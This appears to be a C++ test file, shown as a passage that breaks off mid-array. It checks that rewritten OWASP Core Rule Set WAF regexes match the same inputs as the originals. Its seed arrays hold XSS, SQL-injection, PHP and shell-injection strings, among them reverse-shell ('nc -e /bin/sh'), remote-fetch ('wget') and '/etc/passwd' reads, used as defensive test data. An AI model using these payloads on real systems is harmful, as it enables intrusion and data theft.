// The Core Rule Set regexes that crs/rx.tsv replaces, old against new: for
// every row, compiled and matched as the engine runs @rx, the two give the
// same answer (match or not, the span of group 0 and every capture, which
// rules log and chain on as TX:0, TX:1 ...) on generated strings and on the
// attack strings of the end-to-end tests.  A replacement that matched
// differently would be a hole in the rule set, or a new false positive.
// And the rule files the build writes differ from Debian's in those regexes
// only.
#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <cstring>
#include <dirent.h>
#include <fstream>
#include <map>
#include <random>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "engine_regex.h"
#include "rulefile.h"

namespace {

using crsrx::Capture;
using crsrx::EngineRegex;

struct Row {
    std::string id, old, replacement;
};

std::vector<Row> table()
{
    std::vector<Row> rows;
    std::ifstream in(QV_CRS_TABLE);
    std::string line;
    while (std::getline(in, line)) {
        if (line.empty() || line[0] == '#') continue;
        size_t a = line.find('\t'), b = line.find('\t', a + 1);
        if (a == std::string::npos || b == std::string::npos) {
            ADD_FAILURE() << "bad row: " << line;
            continue;
        }
        rows.push_back({ line.substr(0, a), line.substr(a + 1, b - a - 1), line.substr(b + 1) });
    }
    return rows;
}

// The string literals of the end-to-end tests, as written and URL-decoded:
// the attacks they send, wherever in the request.
std::vector<std::string> e2eStrings()
{
    std::vector<std::string> out;
    DIR *d = opendir(QV_E2E_DIR);
    if (!d) return out;
    std::vector<std::string> files;
    while (dirent *e = readdir(d)) {
        std::string n = e->d_name;
        if (n.size() > 3 && n.compare(n.size() - 3, 3, ".py") == 0) files.push_back(n);
    }
    closedir(d);
    std::sort(files.begin(), files.end());
    auto unhex = [](char c) { return isdigit(c) ? c - '0' : (tolower(c) - 'a' + 10); };
    for (const auto &f : files) {
        std::ifstream in(std::string(QV_E2E_DIR) + "/" + f);
        std::stringstream ss;
        ss << in.rdbuf();
        const std::string src = ss.str();
        for (size_t i = 0; i < src.size(); i++) {
            char q = src[i];
            if (q != '"' && q != '\'') continue;
            std::string lit;
            size_t j = i + 1;
            for (; j < src.size() && src[j] != q && src[j] != '\n'; j++) {
                if (src[j] == '\\' && j + 1 < src.size()) {
                    char e = src[++j];
                    lit += e == 'n' ? '\n' : e == 'r' ? '\r' : e == 't' ? '\t' : e;
                } else {
                    lit += src[j];
                }
            }
            if (j < src.size() && src[j] == q && !lit.empty()) {
                out.push_back(lit);
                std::string dec;
                for (size_t k = 0; k < lit.size(); k++) {
                    if (lit[k] == '%' && k + 2 < lit.size() && isxdigit(lit[k + 1]) && isxdigit(lit[k + 2])) {
                        dec += char(unhex(lit[k + 1]) * 16 + unhex(lit[k + 2]));
                        k += 2;
                    } else {
                        dec += lit[k] == '+' ? ' ' : lit[k];
                    }
                }
                if (dec != lit) out.push_back(dec);
            }
            i = j;
        }
    }
    return out;
}

// Words of the regex itself (keyword fragments: "onload", "select" ...),
// read with its character classes and escapes left out, so that
// "l[\\\\'\"]*s" reads "ls"; and the characters it names.
void fragments(const std::string &rx, std::vector<std::string> *words, std::string *chars)
{
    std::set<std::string> w;
    std::set<char> c;
    std::string cur;
    auto flush = [&] {
        if (cur.size() > 1) w.insert(cur);
        cur.clear();
    };
    for (size_t i = 0; i < rx.size(); i++) {
        char ch = rx[i];
        if (ch == '\\' && i + 1 < rx.size()) {
            char e = rx[++i];
            if (e == 'x' && i + 2 < rx.size()) i += 2;
            else if (!isalnum(static_cast<unsigned char>(e))) c.insert(e);
            if (isalnum(static_cast<unsigned char>(e))) flush();   // \s, \w, \b ...
            continue;
        }
        if (ch == '[') {   // a class: its characters count, it breaks no word
            for (i++; i < rx.size() && rx[i] != ']'; i++) {
                if (rx[i] == '\\' && i + 1 < rx.size()) i++;
                if (isprint(static_cast<unsigned char>(rx[i]))) c.insert(rx[i]);
            }
            continue;
        }
        if (ch == '*' || ch == '+' || (ch == '?' && i > 0 && rx[i - 1] != '(')) continue;
        if (isalnum(static_cast<unsigned char>(ch)) || ch == '_') cur += ch;
        else flush();
        if (isprint(static_cast<unsigned char>(ch))) c.insert(ch);
    }
    flush();
    if (w.empty()) w.insert("x");
    words->assign(w.begin(), w.end());
    chars->assign(c.begin(), c.end());
}

// Attacks of each family the table's rules look for, the starts of the
// mutated strings: the random ones alone rarely reach a match of a long
// assembled regex.
const char *const kSeeds[] = {
    // XSS
    "<img src=x onerror=alert(1)>", "<a href=# onmouseover='alert(1)'>x</a>", "\"onfocus=\"x()",
    "<iframe src=\"javascript:alert(1)\">", "<svg/onload=alert(1)>", "<body background=x>",
    "<x:script>", "<object data=x>", "<embed src=x>", "<form action=x>", "<meta http-equiv=x>",
    "<style>x</style>", "<applet code=x>", "<isindex action=x>", "<img style=\"x:url(javascript:a)\">",
    "a=javascript:alert(1)", "x URL(script:a)", "'style=x", "<p ondragstart = go()>", "<image/src=x>",
    "<video><source onerror=x>", "<link rel=x>", "<marquee onstart=x>", "<frameset onload=x>",
    "<base href=x>", "<param name=x>", "<audio src=x>", "<set attributeName=x>", "<bindings>",
    // SQL
    "1 union select 1,2", "';alter table users", ") union all select", "1' regexp 'x", "load_file('/etc/passwd')",
    "1 as x from users", "end);", "insert  char(65)", "1;create table x", "select group_concat(x)",
    "%20union\tselect", "0;delete from x", "1 truncate table", "  alter  user x", "9 desc x",
    "\"  regexp x", "(load_file (x", "update load_file(x", "rename char", "1 update x",
    // shell
    ";ls -la", "|cat /etc/passwd", "$(whoami)", "`id`", "&& wget http://x/y", "=/bin/sh -c id",
    "; /usr/bin/curl x", "|| nc -e /bin/sh x", "${IFS}cat${IFS}/etc/passwd", "\nping -c 1 x",
    "a=b c=d ls", "'l''s' -la", "; \\ls", "{ls,-la}", "<(id)", ">(id)", "$((1)) ps", "() { :; }; ls",
    "=python -c x", "; echo x", "; source x", "| apt-get install", "; dir x", "= w3m x", "; pwd", "; apt-get",
    "; aptitude install x", "|up2date x", ";dnf x", "; vi x", "&&pacman -S x", "; ps aux", "; w", "`who`",
    // PHP
    "(string)\"x\"", "(system)('id')", "[x](y)", "(\"sys\".\"tem\")('id')", "$x[0](1)", "('a')('b')",
    // shell, where the command-injection rules skip ahead after a failed
    // start: a path run cut by '|' or "()" whose end opens onto a command
    // through '(' or quotes, white space after a separator or at a line
    // start, a '.' and a space with a word only further on
    "|/|/|((''ls", "|/||(ls", "|/()(ls", "|/(  )ls", "|/|\\ls", "|/|'\"cat x", "()/()ls", "()()(id",
    "|/|/ls/", "|//|/bin/ls", "|a|/ls", "|-|+|?|*|[|]|)ls", "|/|/|/x=1 ls", "|/|(|(|(w", "|'|'|\"|\"ps",
    "|/|{ls", "|/|!ls", "|/|$(id)", "|/| ls", "|/|/|\t/bin/sh", "|/|/|\nls", "|||||ls", "((((|/ls",
    ";  \n  ls", "|   ls", "\n\n (ls", "& a=b ls", ";\t\t{ls", "` `id`", "{ \n ( ls",
    ";.\n.\nls", "|.\n ls", "&&.\na", ".\r.\r;ls", ";. x", "\n.\t.\t.\tw", "$(.\n)",
    "|a|a=b ls", "|/|a=1 ls", "|x|ls", "|.|. ls", "|\\|\\ls", "|/|\"\\l\\s", "|/|((a=b ls", "|_|cat x",
    "|0|7z x", "|a|(( ls", "|a|'' ls", "()a()a= ls", "|a|\\'w", "|a|(\t)ls",
    "=  =ls", "\n \n ls", "= \n=ls", "=\n\n\nls", "a= \t= ls", "\n\n\n\n=ls",
    // a quote run taken whole: a path that starts at its last quote, or right
    // after it, and quotes and backslashes between the run and the command
    "='/ls ", "=''/bin/ls ", "=\"'/x/ls;", "='\"\\ls ", "=''\"'cat x", "=\"\"\"/ ls", "='/'/ls ",
    "=''a/ls ", "='(/ls|", "=\"''ls/ id ", ";'/ls", ";\"\"/bin/ls", "|''/'/ls", "$('\"/\\ls",
    // a '.' and white space after a separator, quotes, backslashes or '(':
    // with no word after it nothing matches further on, with one it does
    ";'.\n'.\n", "\n\\.\n;ls", ";( '.\n ls", "\n(\"\\. |id", ";a'.\n|ls", ";'(.\n|ls", ";'.x\n|ls",
    "&&\"'.\t`id`", "$((.\r\nw", "|'./\n|ls", "{\\\\.\n\n", "; ( ( '. ;ps", ";'a.\n|ls", ";{'.\n|ls",
    // an assignment with no white space after it: no later start can take one
    // either; the starts after it, with one and without
    "=$a=$a=ls;", "=a=b=/bin/ls|", "=$x=(ls&", "==a=ls<", "=a=x;=ls>", "=$0=$0='ls'&", "=!a==(/bin/ls|",
    "=$a=$a= ls ", "=a=$b=c x=1 ls ", "=a=b\n=ls;", "=a=b=c\tid>", "={a=$b=\"/x/ls\"|", "=a=\nls|", "=a=b=$c=ps>",
    "=a=b x =c=d ls ", "=$a=b\t=c=$d id>", "=(a=b x =c=\"d\" ps;",
    // runs of '{', '!', '$' and '(' before the command: a start inside a run of
    // '(' reaches the path its last one does; a '(' that no path character
    // follows, and '{', '!', '$', are never where the path starts
    ";(/sh x", ";(((/ps", ";((('/ls", ";((( /su x", ";({(/pwd", ";$((/ls", ";!(/sh x", ";{ ((/ps", ";((ls",
    ";(\t(/ls", ";(((-/su x", ";('/pwd", ";(\\/ls", ";{{{$!!(((/bin/sh x", ";!  !$(/ps", "$({!(/ls",
    "=(/su x ", "=(((/pwd;", "=((('/ls|", "={(/sh x>", "=$((/ps&", "=! ((/ls ", "=(( ls;", "=(a=b (/su x ",
    // the same after a separator
    ";a=|ls", ";$a=$b;ps", "&a=b x &c=d ls ", ";a=b x ;c=d sh x", "|0=|0=|pwd", "`a=`a=`id`", ";a=b\n;c=d su x",
    "&&a=$b=c;w", "|a=b|/bin/ls", "$(a=b|ps)", ";{a=$x;(/ls", ";a=b x;\"c\"=d ls ", "|a=|a|a|ls", ";a=\r;ls",
    ";a=|a|a=;ls", "|a=|a|a=|ps", "=a=(a=|/ls;",
    // a start inside a run of '{', '!', '$' and '(' reaches where the run's
    // first start does; the start right after the run
    "{{{;ls", "{$(/ls", "{$((/sh x", "{!\n{ps", "{ {(ls", "$({$(/bin/ls", "!{!{;su x", "$($(${`id`",
    "{{\n{{\rls", "((${(/pwd", "$( ( (/ls", "{!$(|ps", "{{{>(ls", "=\n!(\nls;", "=(\n(ls;", "\n!(\n!(ls|",
    "={{=ls;", "=$$!\n=ps|", "=( (=(/ls ", "=!(\n\n(su x;",
    "{ ({ (/ls", ";{\t(ls", "{\n(\n{ps", "{ !ls", "${ \t(/sh x", "{ (\t)id", "{{ \n{ $ls",
    "\n$.\n$.", ";{$!\t.\n", "${.\n;ls", "{!'.\n", "\n{.\n{.|ps", "$(!\n$.\n", "{ ( '. \n;ls",
};

// Range headers of about `fields` byte ranges, for 920200's family: ranges
// whose digits the next range could take ("1-23-4": "1-2" then "3-4"
// by the shipped regex's backtracking, "1-23" then "-4" by the possessive
// one), separators of white space and commas that two runs could share,
// one range short of the count, and line starts inside the value.  A
// range's own separator is the one at an odd spot.
std::vector<std::string> rangeSeeds(int fields)
{
    const char *const ranges[] = { "1-2", "-", "0-", "-9", "12-345", "1-23", "007-" };
    const char *const seps[] = { ",", ", ", " ,", " , ", "", "\t,\t", ",,", " ", "\v,\f", ",\n" };
    std::vector<std::string> out;
    for (size_t r = 0; r < std::size(ranges); r++)
        for (size_t k = 0; k < std::size(seps); k++) {
            int n = fields - 1 + int((r + k) % 3);   // one short, the count, one more
            int odd = int(r * 7 + k) % n;            // the one range with another separator
            std::string v = "bytes=";
            for (int i = 0; i < n; i++) {
                v += ranges[(r + i) % std::size(ranges)];
                // past six ranges from either end a comma alone: white space
                // that two runs share all along 63 ranges would cost the
                // shipped regex 2^63 ways to fail
                bool plain = i >= 6 && i + 6 < n;
                if (i + 1 < n || k % 2) v += plain && i != odd ? "," : seps[(k + (i == odd)) % std::size(seps)];
            }
            out.push_back(v);
            if (k == 0) out.push_back("x\n" + v + "\n");
        }
    std::string many = "bytes=";
    for (int i = 0; i < fields + 2; i++) many += "-  ";
    out.push_back(many);
    out.push_back("bytes=1-1111-1111-1111-1111-1111-1111-1111-1111");
    return out;
}

// Calls of PHP functions for 933160's family, "F" standing for a function
// name and "G" for another: white space and comments between the name and
// '(' ("/* */", "#" and "//" to the end), a comment whose first "*/" is not
// the one that reaches '(', the first '(' reachable having no ')' after it
// while a later call or a '(' that only a later "*/" reaches has one, and
// the match running to the last ')'.
std::vector<std::string> phpCallSeeds(const std::vector<std::string> &names)
{
    const char *const calls[] = {
        "F(a)", "F (a)", "F\t\v\f\r\n(a)", "F/*x*/(a)", "F /* x */ (a)", "F/**/(a)", "F/*/(a)", "F/*/*/(a)",
        "F/*a*/ /*b*/(c)", "F/*a*/b/*c*/(d)", "F/*a*/ b(c)", "F/*a*/ /(c)", "F/*a*/#b\n(c)", "F/*a*///b(c)",
        "F/*a*//(b)", "F/*a*/ //(b)", "F#(a)", "F#\n(a)", "F # x ( a )", "F//(a)", "F// x\n(a)", "F/(a)", "F/ /(a)",
        "F#)(", "F#(a", "F(a", "F()", "F)(", "F(()", "F(a)b)c", "F/*(*/)", "F/*)*/(a", "F/*a*/(b*/(c)",
        "F/*a*/#(b*/(c)", "F/*G()*/#(", "F/*G(a)*/(", "F#G(a", "F(G(a)", "F/*a*/#b G()", "F//a G(b)c", "F/*a G(b)",
        "F/*a*/ G(b)", "F/* */ # */(", "F/* */# ( */ )", "F*/(a)", "F/*a*/\t#\t(b)", "xF(a)", "F_(a)", "F1(a)",
        "G F(a)", "F F(a)", "F#F#F(", "F/*F/*F(a)", "F#a)F(b)", "F\n#\n(a)", "(a)F", "F/*\n*/\n(a)\n", "F#(a)(", "F/*a*/#(b)(", "F/*a*/ //(b)(",
        // a comment that reaches no '(' with a ')' after it: only a later call
        // with no comment can match, a later comment fails as this one does
        "F/* G/*/(a)", "F/*G/*(a)", "F/*a G#(b)", "F/*a G//(b)", "F/*a G #\n(b)", "F/*G/*G(a)", "F/*a*/#G(",
        "F/*a*/(G(b)", "F/*a*/(G#(b)", "F/*/G(a)", "F/*a*/x G(b)", "F/*a*/#(G(b", "F/*G(*/(", "F/*aG(b)", "F/*a _G(b)",
        "F/*a G/*b F(c)", "F/*a G/*b*/ F(c)", "F/*a G/ F(c)", "F/*a G x F(c)", "F/*a G#x F/*b*/(c)", "F/*G(a)*/#(",
        "F/*a*/#b G/*c F(d)", "F/*\nG\n(a)", "F/*a G\t/*b*/\t(c) F(d)", "F/*a\xffG(b)", "F/*a9G(b)",
    };
    std::vector<std::string> out;
    for (size_t n = 0; n < names.size(); n++)
        for (const char *c : calls) {
            std::string v;
            for (const char *q = c; *q; q++)
                v += *q == 'F' ? names[n] : *q == 'G' ? names[(n + 1) % names.size()] : std::string(1, *q);
            out.push_back(v);
        }
    return out;
}

// Variable calls for 933180: a variable, then items of white space,
// "[...]", "{...}", "/*...*/", "#..." and "//..." whose contents may hold
// the closing characters of the others and more variables, then '(' ...
// ')'.  Which ']', '}' or "*/" closes an item decides which '(' follows
// one, a bracket closes no item at the byte after it opens, and a later
// variable can reach what the first cannot.
std::vector<std::string> phpVarSeeds()
{
    const char *const starts[] = { "$a", "$ {b}", "${b}", "$$c", "x$_d", "$\x7f", "${", "$a1" };
    const char *const items[] = { " ", "\t", "[x]", "[]]", "[]", "{y}", "{}", "{}}", "/**/", "/*/", "#", "//", "]",
                                  "}", "*/", "(", ")", "(a)", "$b", "$c(", "\n", "/", "*", "[", "{", "/*", "$d[",
                                  "$e{", "$f/*", "$ {", "x", "]]", "}}", "*/*/", "{]", "[}", "/*]" };
    std::vector<std::string> out = {
        "$a[x]b](c)", "$a[x]{y]z}(c)", "$a[x]{y}(", "$a{]x}(c)", "$a[x]/*y]*/(z)", "$a[{]}(x)", "$a[x] $b{ ]( )",
        "$a[]](x)", "$a{}}(x)", "$a/*/(x)", "$a/**/(x)", "$a[x]//(y)", "$a{x}#(y)", "$a[[]](x)", "$a[x]{]}(y)",
        "$a[ $b(x)", "$a{ $b[c] (d)", "$a/* $b{c}(d)", "$a[x $b#(c)", "$a[ $b[ $c(d)", "$a{ $b/* $c[ $d(e)",
        "$a[]} $b{ $c(d)", "$a[x]{y $b/*z*/(c)", "$ {a}(b)", "${a}[b](c)", "${a}{b}(", "$ {a} $b(c)", "$$$a(b)",
    };
    std::mt19937 rng(933180);
    auto pick = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(rng); };
    for (int k = 0; k < 600; k++) {
        std::string v = starts[pick(std::size(starts))];
        for (size_t n = 1 + pick(7); n > 0; n--) v += items[pick(std::size(items))];
        v += k % 3 == 0 ? "(a)" : k % 3 == 1 ? "(" : ")";
        out.push_back(v);
    }
    return out;
}

// Strings aimed at the risky spots of one row's rewrite (where a possessive
// run, a skip or a single pass could drop a match the shipped regex finds),
// mutated like the seeds above but for that row only: the other rows keep
// their share of matching strings.
const std::map<std::string, std::vector<std::string>> kRowSeeds = [] {
    std::map<std::string, std::vector<std::string>> m = {
    { "920200", rangeSeeds(6) },
    { "920201", rangeSeeds(63) },
    { "920202", rangeSeeds(6) },
    { "920600",
      {
        // Accept values: parameters and charsets, runs of ';' that two ways of
        // reading split apart, a type or value that a line feed cuts (a line end
        // the shipped regex stops at when what follows fails), '*' then white space
        "text/html,application/xhtml+xml;q=0.9,*/*;q=0.8", "*/*", "*/*;charset=utf-8", "a/b; charset=\"iso-8859-15\"",
        "a/b;charset=iso-8859-1;q=1", "a/b;charset=windows-1252 , c/d", "a/b;charset=latin1", "a/b;charsex=1",
        "a/b;chars=1", "a/b;c=1;ch=2;cha=3", "*/*;;;q=1", "*/*;; ;", "*/*;;\n;a=b", "*/*;;\ncharset=utf-8(",
        "*/*; ;;; ,a/b", "*/*;\n;\n;x", "a/b;a=b;;", "a/b;a= b", "a/b;a=\"b\"", "a/b;a=b\nc(", "a/b;a=b\n\n(",
        "*/*\nabc", "*/*\n;a=b(", "* /*", "*/ *", "*/* ,*/*", "*/*,\n*/*", "a/b\n,c/d(", "a/b\n", "\na/b", "x\na/b;q=1",
        "a/b;\x0bq=1", "a/b;q=1\x0c", "*/*;ch1   ", "*/*;ch1 =2", "a/b;a==b", "*/a,*/a,*/a,", "*/a,*/a,*/a", "a/\nb/c",
        "a\n/b", "\n\n*/*;q\n=1", "*/*;charset=utf-8\n(", "*/*;charset=\"utf-8\"\n;", "a/b;;c=d", "a/b;;;c=d\n(",
      } },
    { "922110",
      {
        // part types: a bare '*' (then white space, ';' or ','), a ';' after a
        // value that the next parameter or the end may take, values of white
        // space that the run before '=' could give back, line feeds
        "text/plain; charset=utf-8", "*", "*;charset=utf-8", "* ;a=b", "*\x0b;a=b", "*  ", "*,*", "a/b, *;x=y", "a/b,\t* ,c/d",
        "a/b;x=1;", "a/b;x=1; ", "a/b;x=1;;y=2", "a/b;x=1; ;", "a/b;x=1;,c/d", "a/b;x=1; ,c/d", "a/b;x=1;y=2;",
        "a/b;charset=utf-8;", "a/b;charset=\"utf-8\";q=1", "a/b; charset = iso-8859-15 ", "a/b;charset=iso-8859-1x",
        "a/b;charsex=1", "a/b;c=1;ch=2", "a/b;x= ", "a/b;x=  1 ", "a/b;x=\"1\"", "a/b;\x01x=1", "a/b;!x=1", "a /b",
        "a/ b ;x=1", "a/b\n", "*\n;x=1", "a/b;x=1\n;y(", "\n*/*", "*/*\n,a/b(", "a/b;x=1;\n", "*,\n*", "*/a,*/a,*/a,",
        "a/b , */* ; q=0.5", "a/b;q=1;;", "a/b;;q=1", "a/b;x==1", "a/b;x=1=2", "multipart/mixed; boundary=x",
        // as the rule reads them: the part's header line ends in CR LF, kept in
        // the value, where the shipped regex may end before the LF
        "text/plain\r\n", "a/*\r\n", "a/*\n", "*\n", "*\r\n", "a/b;x=1;\n", "a/b;x=1;\r\n", "a/b;charset=utf-8\n",
        "a/b;charset=\"utf-8\"\r\n", "*;q=1\n", "a/b,*\n", "a/b, * \n", "a/b;x=\n", "a/*;\n", "*/*,\r\n", "a/b;x=1\n\n",
        // white space after ',' that only the next type's run can take
        "a/b, /c", "a/b,\t/*;q=1", "a/b , /*\r\n", "*, \x0b/b", "a/b;x=1, /c;y=2",
      } },
    { "933160", phpCallSeeds({ "system", "Exec", "ini_set", "fopen", "base64_encode", "eval" }) },
    { "933161", phpCallSeeds({ "split", "Echo", "print", "is_a", "require", "sleep" }) },
    { "933180", phpVarSeeds() },
    { "941140",
      {
        // an '=' with no "script:" before the next '>', then a tag; a tag with no '>' after it
        "=x <style>", "a=1 <form action=x>", "=a<b=c>x=javascript:y", "<form x=javascript:alert(1)",
        "<meta url(script:x)", "=y url ( s c r i p t :x", "<embed a=b <object c=vbscript:x",
        "=javascript:vbscript:x", "url(script:a script:b)",
      } },
    { "941160",
      {
        // where a failed start proves later ones fail: a quote or "<a" whose scan for a later event
        // handler fails, runs of '<' (one '>' in between, a quote, a "x:" prefix) before the tag
        "<!'x onload=y", "<'\"onfocus=x", "'a <<x:script>", "\"<!<x:svg>", "'x <>'onload=x",
        "<a <>\"onclick=y", "<a <<<x:frame>", "<<a:b:c::svg>", "<x:a::b:script>", "<im!a!g!e!>",
      } },
    { "941170",
      {
        // schemes, @import and -moz-binding: a comment, a quote, url without '(' before a quote
        " javascript:alert(1)", "'javascript:a.b", "\njavascript:\\u0061", "(javascript:a name b",
        " data:text/html;base64,x", " data:x;charset=utf-8", " data:,<a>", "=data:text/html,<b>x</b>",
        "@import 'x.css'", "@import url(x)", "@import/*x*/'y'", "@import /* */ url (x)", "@i m p o r t\"x\"",
        "@import/*'url(x)", "@import/*url(x)", "@import!!/*x'", "@import /*/*/* url(", "@import /*u r l x 'y",
        "@import url x 'y", "@import/'x", "@import/ */'x", "@import/*a url b url(c", "@import/*ab'url(",
        "x{-moz-binding:url(x)}", "- m o z - b i n d i n g : u r l (", "-moz-binding:x url url(", "!-!-moz-binding:a:url(",
        "-moz-binding:url(a):url(b)", " data:a;base64;x;charset=y", " data:a,b<c>d,<e>",
        // an @import whose scan after "/*" finds no quote and no url(: no later @import or
        // -moz-binding can match, only a scheme can; the first javascript: or data: that fails
        // its scan of the rest proves the later ones fail it too, data: still matching ";" or ","
        "@import/* javascript:a.b", "@import/*\njavascript:name", "@import/*x data:,<b>", "@IMPORT/*\tdata:a;base64",
        "@import/* javascript:x data:a;base64", "@import/* javascript:x data:a,<b>", "@import/* javascript:x data:;",
        "@import/* data:a data:a/b-c;", "@import/* data:x javascript:a<", "@import/* data:a,<b data:,",
        "@import/* javascript:x javascript:a=", "@import/* data:x data:y;charset=", "@import/*/* url x data:text/html,",
        "@import/*@import/* data:a data:b:javascript:c", "@import/* -moz-binding:url x javascript:\\u0",
        // an @import that fails with no "/*" after it proves nothing about the ones after it
        "@import x @import'a'", "@import x -moz-binding:url(", "@import/ x @import 'a'", "@import* url @import url(",
        // the other failures that prove the later starts of their kind fail: data: with neither ";..base64"
        // nor ",<a>" after it, -moz-binding with no ":...url(" after it, @import url with no '(' after it;
        // what can still match after each, and a run of non-word characters with a start inside it
        "data:data:,", "data:x:javascript:a.", "data:x @import'a'", "data:x -moz-binding:url(", "data:x data:a;",
        "data:a; data:,<b>", "data:x javascript:a(", "data:x @import/*'", "data:x -moz-binding:a @import'q'",
        "data:x -moz-binding:a -moz-binding:url(", "data:x @@@@import'a'", "data:x  @ @ -moz-binding:url(",
        "data:x @-moz-binding:url(", "data:x --moz-binding:url(", "data:x @ javascript:a.", "data:x\njavascript:a.",
        "data:x -@import'a'", "data:x @import url @import'b'", "data:x @import url( -moz-binding:url(",
        "-moz-binding:x @import'a'", "-moz-binding @import url(", "-moz-binding:x javascript:a.", "-moz-binding x data:,",
        "-moz-binding:x @import url x @import/* 'b'", "-moz-binding:x @import/* data:;", "-moz-binding -moz-binding:",
        "@import url x @import'a'", "@import url x javascript:a<", "@import url x -moz-binding:url", "@import url data:a;base64",
        "@import url @import/* 'x", "@import url @import/* x data:a,", "@import url x @import url('",
      } },
    { "932100",
      {
        // an assignment whose value starts with '$', '<' or '>' and fails: no later assignment can
        // succeed; the separators after it, on the same line and on later ones
        ";a=$b x ls ", "&a=$b &ls;", ";a=<x\n;ls|", "&$a=$b\nls ", ";a=>b x=1 ls ", ";a=$x \n \nls ",
        "{a=$x;\n\n;ls;", "$(a=$x\n\n\nls;", ";{a=$b;(ls ", ";a=$b\n ls ", "\na=$b\nc=d ls ", ";a=$b;. x",
        // an assignment whose value runs to the next white space and fails: the separators before that
        // white space, with no assignment, with one after it, one that crosses it, quoted values, a '.'
        "&a=b&ls;", "&a=b&c ls ", "&a=b&c=$d ls ", "&a=b&c=$d\nls ", "&a=b&'c' ls ", "&a=b&!ls ", "&a=b&! ls ",
        "&a=b&( ls ", "&a=b&(ls ", "&a=b;c=d ls", "&a=b c=d ls ", "&a=b&\"c\" &ls;", "&a=b;. x", "&a=b;'.\tx",
        "|a=b|ls ", "$(a=b$(ls ", "&&a=b&&ls ", "||a=b||ls ", "`a=b`ls ", "&a=b&{ ls ", "&a=b\n;ls;", "&a=b;\tc=d\tls\t",
        "&a=b()ls ", "&a=b;()ls ", "&a=b$(ls) ", "&a=b<(ls) ", "&a=b&c=$d x\nls ", "&a=b;c=<d\tx\nls ",
        // a quoted value that fails: a later assignment still can succeed
        "&a='x\n&b=c ls ", "&a=\"x y=b&c=d ls ", "&a='x' y=b;c=d ls ", "&a=\"x;b=c\tls\t",
        // white space after a value: the whole run is taken, a start inside it reaches nothing more
        ";a=b  c=d ls ", ";a=b \t c=d ls ", ";a=$b  c=d ls ", ";a=$b \n x=1 ls ", ";a='b'  c=d ls ",
        ";a=$b  ; ls ", ";a=<b \t(ls) ", ";a=b    $(ls) ", ";a=$b c  d=e ls x", ";a=$b x ls z cat x",
        // assignments one after the other, white space between: each start in the chain reaches one of
        // its ends; a start inside a value, a chain that goes on after '{', '$' or '(', one that ends
        "0=\n0=\n;ls ", "\na=\nb=\nls ", ";a=b\nc=d\n;e=f ls ", ";\ta=\tb=\tls\t",
        ";a=b\n{c=d\n(ls) ", ";a=b\n$(c=d\nls ", ";a=b\nc=$d x\nls ", ";a=b\nc='d' e=f ls ",
        ";a=b\n c=d\n;ls;", ";a=b\nc=d=ls ", ";a=b\nc=d;ls ", ";a=b\n!c=d x\nls ",
        "; a=b\tc=d\tls\t", ";a=b\nc=d\nx ls ", ";a=b\n\n\nc=d\n\nls ",
        // after a '$' value that fails, the search without assignments passes over white space after a
        // separator and over the line breaks inside a run; a start inside a run, one after it
        "&a=$b x ;ls ", "&a=$b ; ls ", "&a=$ ; b=c ls ", "&a=$ ; b=$c ; ls ", "&a=$b ; c='d' ls ", "&a=$b x \nls x",
        "&a=$b x \n\n ls ", "&a=$b ;\t\n\r ls ", "&a=$b\r\n;ls ", "&a=$b \n;\nls x", ";a=b\nc=$d ;  ls ",
        "&a=$ ; &b=$ ;\n;ls x", "&a=$b ; {ls ", "&a=$b ;\n!ls ", "&a=$b ; $(ls ", "&a=$b ;  ()ls x",
        "&a=$b x\n\t|ls ",
      } },
    { "932105",
      {
        // an assignment whose value starts with '$', '<' or '>' and fails: no later assignment can
        // succeed; the separators after it, on the same line and on later ones
        ";a=$b x sh x ", "&a=$b &su x;", ";a=<x\n;su x|", "&$a=$b\nsh x ", ";a=>b x=1 sh x ", ";a=$x \n \nsh x ",
        "{a=$x;\n\n;su x;", "$(a=$x\n\n\nsh x;", ";{a=$b;(sh x ", ";a=$b\n su x ", "\na=$b\nc=d sh x ",
        // an assignment whose value runs to the next white space and fails: the separators before that
        // white space, with no assignment, with one after it, one that crosses it, quoted values
        "&a=b&su x;", "&a=b&c sh x ", "&a=b&c=$d sh x ", "&a=b&c=$d\nsu x ", "&a=b&'c' sh x ", "&a=b&!sh x ",
        "&a=b&! su x ", "&a=b&( sh x ", "&a=b&(sh x ", "&a=b;c=d su x", "&a=b c=d sh x ", "&a=b&\"c\" &su x;",
        "|a=b|sh x ", "$(a=b$(su x ", "&&a=b&&sh x ", "||a=b||su x ", "`a=b`sh x ", "&a=b&{ su x ", "&a=b\n;sh x;",
        "&a=b;\tc=d\tsu\tx", "&a=b()sh x ", "&a=b;()su x ", "&a=b$(sh x) ", "&a=b<(su x) ", "&a=b&c=$d x\nsh x ",
        "&a=b;c=<d\tx\nsu x ",
        // a quoted value that fails: a later assignment still can succeed
        "&a='x\n&b=c sh x ", "&a=\"x y=b&c=d su x ", "&a='x' y=b;c=d sh x ", "&a=\"x;b=c\tsu\tx",
        // white space after a value: the whole run is taken, a start inside it reaches nothing more
        ";a=b  c=d sh x ", ";a=b \t c=d sh x ", ";a=$b  c=d sh x ", ";a=$b \n x=1 sh x ", ";a='b'  c=d sh x ",
        ";a=$b  ; sh x ", ";a=<b \t(sh x) ", ";a=b    $(sh x) ", ";a=$b c  d=e sh x x", ";a=$b x sh x z su x",
        // assignments one after the other, white space between: each start in the chain reaches one of
        // its ends; a start inside a value, a chain that goes on after '{', '$' or '(', one that ends
        "0=\n0=\n;sh x ", "\na=\nb=\nsh x ", ";a=b\nc=d\n;e=f sh x ", ";\ta=\tb=\tsh x\t",
        ";a=b\n{c=d\n(sh x) ", ";a=b\n$(c=d\nsh x ", ";a=b\nc=$d x\nsh x ", ";a=b\nc='d' e=f sh x ",
        ";a=b\n c=d\n;sh x;", ";a=b\nc=d=sh x ", ";a=b\nc=d;sh x ", ";a=b\n!c=d x\nsh x ",
        "; a=b\tc=d\tsh x\t", ";a=b\nc=d\nx sh x ", ";a=b\n\n\nc=d\n\nsh x ",
        // after a '$' value that fails, the search without assignments passes over white space after a
        // separator and over the line breaks inside a run; a start inside a run, one after it
        "&a=$b x ;sh x ", "&a=$b ; sh x ", "&a=$ ; b=c sh x ", "&a=$ ; b=$c ; sh x ", "&a=$b ; c='d' sh x ",
        "&a=$b x \nsu x", "&a=$b x \n\n sh x ", "&a=$b ;\t\n\r sh x ", "&a=$b\r\n;sh x ", "&a=$b \n;\nsu x",
